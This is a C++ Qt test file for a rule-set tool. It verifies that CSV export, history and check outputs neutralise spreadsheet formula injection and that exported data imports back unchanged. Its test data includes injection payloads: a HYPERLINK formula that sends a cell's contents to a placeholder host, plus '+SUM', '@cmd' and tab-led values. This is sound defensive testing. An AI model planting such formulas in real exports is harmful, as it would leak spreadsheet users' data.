// Texts a spreadsheet program would run as formulas (a link that sends the sheet's data away, a
// sum, a command), stored in a rule's remark or a master's name, through every CSV the commands
// write: no field of the export, the history or the check begins as a formula, and an export
// imports back without a change, on both engines.

#include "RuleSetFixture.h"
#include "ShellCommand.h"
#include "TestDatabase.h"

#include <QFile>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSqlError>
#include <QSqlQuery>
#include <QTemporaryDir>
#include <QTest>

#include <tuple>

using namespace VardelTest;
using RuleSetTest::ruleInsert;
using RuleSetTest::run;
using RuleSetTest::seedCleanSet;

namespace {

// The fields of RFC 4180 text, unquoted; a field with a line break inside stays one field.
QStringList csvFields(const QString &text)
{
    QStringList fields;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text.at(i);
        if (quoted) {
            if (c == u'"' && i + 1 < text.size() && text.at(i + 1) == u'"') {
                field += c;
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u',' || c == u'\n') {
            fields << field;
            field.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text.at(i + 1) == u'\n') {
            // the line's end: its field ends at the LF
        } else {
            field += c;
        }
    }
    if (!field.isEmpty())
        fields << field;
    return fields;
}

// The fields a spreadsheet program would run: those that begin with =, +, -, @, a tab or a
// carriage return.
QStringList formulaFields(const QByteArray &csv)
{
    QStringList formulas;
    QString text = QString::fromUtf8(csv);
    if (text.startsWith(u'\xFEFF'))
        text.remove(0, 1);
    for (const QString &field : csvFields(text))
        if (!field.isEmpty() && QStringView(u"=+-@\t\r").contains(field.front()))
            formulas << field;
    return formulas;
}

// Stores `remark` in C 1/1's remark through a write of the module's own, so that the history
// records it as any write.
void storeRemark(Database &database, const QString &remark)
{
    Transaction transaction(database);
    QSqlQuery query(database.connection());
    QVERIFY2(query.prepare(QStringLiteral("UPDATE NM_ICIMP SET OBS_ERVA = ? WHERE COD_EMPR = 1 "
                                          "AND TIP_CONC = 'C' AND COD_CONC = 1 AND COD_GAST = 1")),
        qPrintable(query.lastError().text()));
    query.addBindValue(remark);
    QVERIFY2(query.exec(), qPrintable(query.lastError().text()));
    transaction.commit();
}

QByteArray contentsOf(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

} // namespace

class TestCsvFormulas : public QObject {
    Q_OBJECT
private slots:
    void initTestCase() { QVERIFY(m_home.isValid()); }
    void aRemarkIsGuardedInEveryCsvAndImportsBackUnchanged_data();
    void aRemarkIsGuardedInEveryCsvAndImportsBackUnchanged();
    void aMastersNameIsGuardedInTheCheck_data() { addBackendRows(); }
    void aMastersNameIsGuardedInTheCheck();

private:
    QTemporaryDir m_home;
};

void TestCsvFormulas::aRemarkIsGuardedInEveryCsvAndImportsBackUnchanged_data()
{
    addBackendColumn();
    QTest::addColumn<QString>("remark");
    QTest::addColumn<QString>("field"); // as a CSV field holds it, unquoted
    const QList<std::tuple<const char *, QString, QString>> remarks {
        { "a link that sends the sheet away", "=HYPERLINK(\"http://x/?\"&A1,\"clic\")",
            "'=HYPERLINK(\"http://x/?\"&A1,\"clic\")" },
        { "a sum", "+SUM(1+1)", "'+SUM(1+1)" },
        { "a command", "@cmd", "'@cmd" },
        { "an expression with a minus", "-2+3", "'-2+3" },
        { "a tab first", "\t=1", "'\t=1" },
        { "an apostrophe before a formula", "'=x", "''=x" },
        { "two apostrophes before a negative number", "''-2", "'''-2" },
        { "an apostrophe before plain text", "'hola", "'hola" },
    };
    for (Backend backend : availableBackends())
        for (const auto &[name, remark, field] : remarks)
            QTest::newRow(rowName(name, backend).constData()) << backend << remark << field;
}

void TestCsvFormulas::aRemarkIsGuardedInEveryCsvAndImportsBackUnchanged()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    QFETCH(QString, remark);
    QFETCH(QString, field);
    seedCleanSet(database.database());
    storeRemark(database.database(), remark);
    const QString db = databaseArgument(database);
    const QString file = QDir(m_home.path()).filePath(QStringLiteral("reglas.csv"));
    const QStringList company { QStringLiteral("--db"), db, QStringLiteral("--company"),
        QStringLiteral("1") };

    const ShellRun exported = runShell(QStringList { QStringLiteral("export") } + company
            + QStringList { QStringLiteral("--format"), QStringLiteral("csv"),
                QStringLiteral("--out"), file },
        m_home.path(), &database);
    QCOMPARE(exported.err, QString());
    QCOMPARE(exported.exitCode, 0);
    const QByteArray csv = contentsOf(file);
    QCOMPARE(formulaFields(csv), QStringList());
    QVERIFY2(csvFields(QString::fromUtf8(csv)).contains(field), csv.constData());

    // Read back, every rule is the one stored: nothing to change.
    const ShellRun imported = runShell(QStringList { QStringLiteral("import") } + company
            + QStringList { QStringLiteral("--dry-run"), QStringLiteral("--format"),
                QStringLiteral("json"), file },
        m_home.path(), &database);
    QCOMPARE(imported.err, QString());
    QCOMPARE(imported.exitCode, 0);
    const QJsonObject summary
        = QJsonDocument::fromJson(imported.out).object()[QStringLiteral("summary")].toObject();
    QCOMPARE(summary[QStringLiteral("changed")], QJsonValue(0));
    QCOMPARE(summary[QStringLiteral("new")], QJsonValue(0));
    QCOMPARE(summary[QStringLiteral("same")], QJsonValue(6));

    const ShellRun history = runShell(QStringList { QStringLiteral("history") } + company
            + QStringList { QStringLiteral("--format"), QStringLiteral("csv") },
        m_home.path(), &database);
    QCOMPARE(history.err, QString());
    QCOMPARE(history.exitCode, 0);
    QCOMPARE(formulaFields(history.out), QStringList());
    QVERIFY2(csvFields(QString::fromUtf8(history.out)).contains(field), history.out.constData());
}

void TestCsvFormulas::aMastersNameIsGuardedInTheCheck()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    run(database.database(),
        QStringLiteral("UPDATE NM_CONCE SET NOM_CONC = '=HYPERLINK(\"http://x/?\"&A1,\"clic\")' "
                       "WHERE COD_CONC = 2"));
    // An expense the company lacks: a finding on the item, with its name.
    run(database.database(), ruleInsert(1, 2, 99, "C", "510506", "250505"));

    const ShellRun check
        = runShell({ QStringLiteral("check"), QStringLiteral("--db"), databaseArgument(database),
                       QStringLiteral("--company"), QStringLiteral("1"), QStringLiteral("--format"),
                       QStringLiteral("csv") },
            m_home.path(), &database);
    QCOMPARE(check.err, QString());
    QCOMPARE(check.exitCode, 1);
    QCOMPARE(formulaFields(check.out), QStringList());
    const QStringList fields = csvFields(QString::fromUtf8(check.out));
    QVERIFY2(fields.contains(QStringLiteral("'=HYPERLINK(\"http://x/?\"&A1,\"clic\")")),
        check.out.constData());
}

QTEST_MAIN(TestCsvFormulas)
#include "tst_csvformulas.moc"
